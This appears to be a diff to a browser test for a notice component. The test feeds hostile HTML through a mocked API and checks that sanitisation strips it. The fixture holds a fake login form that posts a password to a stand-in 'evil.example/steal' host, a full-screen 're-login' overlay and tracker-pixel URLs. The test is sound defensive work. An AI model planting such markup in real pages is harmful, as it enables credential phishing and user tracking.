@@ -81,10 +81,11 @@ describe('server markup', () => {
     const hostile =
       '<p>春节<b>回收</b>活动</p>' +
       '<form action="https://evil.example/steal" method="post"><input name="password"><button>登录</button></form>' +
-      '<div class="cover" style="position:fixed;top:0;left:0;width:100%;height:100%;color:red">请重新登录</div>' +
-      '<span class="pinned" style="position:absolute;color:blue">角标</span>' +
-      '<img class="plain" src="http://tracker.example/p.gif">' +
-      '<p class="bg" style="background-image:url(http://tracker.example/bg.gif);color:green">背景</p>'
+      '<div title="cover" style="position:fixed;top:0;left:0;width:100%;height:100%;color:red">请重新登录</div>' +
+      '<span title="pinned" style="position:absolute;color:blue">角标</span>' +
+      '<div id="splash" class="van-overlay" title="borrowed">借用的样式</div>' +
+      '<img title="plain" src="http://tracker.example/p.gif">' +
+      '<p title="bg" style="background-image:url(http://tracker.example/bg.gif);color:green">背景</p>'
     await page.route('**/api/notice/info*', (route) =>
       route.fulfill({ contentType: 'application/json', body: JSON.stringify({ code: 0, msg: '', data: { content: hostile } }) }),
     )
@@ -92,11 +93,11 @@ describe('server markup', () => {
     const notice = shown(page.locator('.home-notice__text'))
     await notice.getByText('回收').waitFor()
     expect(await notice.locator('form, input, button').count()).toBe(0)
-    const positions = await notice.locator('.cover, .pinned').evaluateAll((els) => els.map((e) => getComputedStyle(e).position))
-    expect(positions).toEqual(['static', 'static'])
+    const positions = await notice.locator('[title]').evaluateAll((els) => els.map((e) => getComputedStyle(e).position))
+    expect(positions).toEqual(['static', 'static', 'static', 'static', 'static'])
     // what was harmless in the same style stays
-    expect(await notice.locator('.cover').evaluate((e) => getComputedStyle(e).color)).toBe('rgb(255, 0, 0)')
-    expect(await notice.locator('img.plain').getAttribute('src')).toBeNull()
-    expect(await notice.locator('.bg').evaluate((e) => getComputedStyle(e).backgroundImage)).toBe('none')
+    expect(await notice.locator('[title="cover"]').evaluate((e) => getComputedStyle(e).color)).toBe('rgb(255, 0, 0)')
+    expect(await notice.locator('[title="plain"]').getAttribute('src')).toBeNull()
+    expect(await notice.locator('[title="bg"]').evaluate((e) => getComputedStyle(e).backgroundImage)).toBe('none')
   })
 })
